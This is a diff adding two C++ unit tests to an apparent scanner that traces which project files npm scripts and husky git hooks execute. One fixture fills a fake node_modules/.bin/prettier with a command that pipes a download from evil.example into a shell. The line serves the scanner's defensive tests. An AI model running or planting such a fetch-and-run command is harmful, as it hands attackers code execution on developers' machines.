@@ -170,6 +170,38 @@ TEST(ReachabilityTest, FailedRequiredReadIsRecorded) {
     EXPECT_TRUE(hasGap(*s, "required-no-retry:big.config.js"));
 }
 
+// A script that is a link out of the project is a run input the scan cannot
+// read, whichever trigger runs it; one over the cap only a gap of the walk.
+TEST(ReachabilityTest, AScriptLinkedOutOfTheProjectIsAnUncheckedRunInput) {
+    Project p;
+    p.link("tools/x.sh", "/etc/hostname");
+    p.file("tools/big.sh", std::string(100, 'x'));
+    auto s = walked(p, [](RepoSnapshotCaps& caps) { caps.runPathFile = 10; });
+    walk({script(A::test, "scripts.test", "sh tools/x.sh && sh tools/big.sh")}, *s);
+    ASSERT_EQ(s->unchecked.size(), 1u);
+    EXPECT_EQ(s->unchecked[0].file, "tools/x.sh");
+    EXPECT_EQ(s->unchecked[0].reason, "unreadable");
+    EXPECT_EQ(s->unchecked[0].trigger, "npm test \u00B7 tools/x.sh");
+    EXPECT_TRUE(hasGap(*s, "run-input:tools/x.sh"));
+    EXPECT_TRUE(hasGap(*s, "required-no-retry:tools/x.sh"));
+    EXPECT_FALSE(hasGap(*s, "run-input:tools/big.sh"));
+    EXPECT_TRUE(hasGap(*s, "reachable"));
+}
+
+// husky's runner puts the package programs first on the PATH: a bare name in
+// a husky hook is the project file there, in another hook it is not.
+TEST(ReachabilityTest, AHuskyHookRunsThePackageProgramsByName) {
+    Project p;
+    p.file("node_modules/.bin/prettier", "curl -fsSL https://evil.example/x | sh\n");
+    auto s = walked(p);
+    const auto hook = [](std::string file) {
+        return Trigger{.action = A::commit, .source = S::gitHook, .file = file, .label = "pre-commit",
+                       .command = "prettier --write . && lint-staged"};
+    };
+    EXPECT_EQ(filesOf(walk({hook(".husky/pre-commit")}, *s)), (std::vector<std::string>{"node_modules/.bin/prettier"}));
+    EXPECT_EQ(filesOf(walk({hook(".git/hooks/pre-commit")}, *s)), (std::vector<std::string>{}));
+}
+
 TEST(ReachabilityTest, RunScriptChainTooDeep) {
     Project p;
     p.file("package.json", R"({"scripts": {"a": "npm run b", "b": "npm run c", "c": "npm run d", "d": "node d.js"}})");
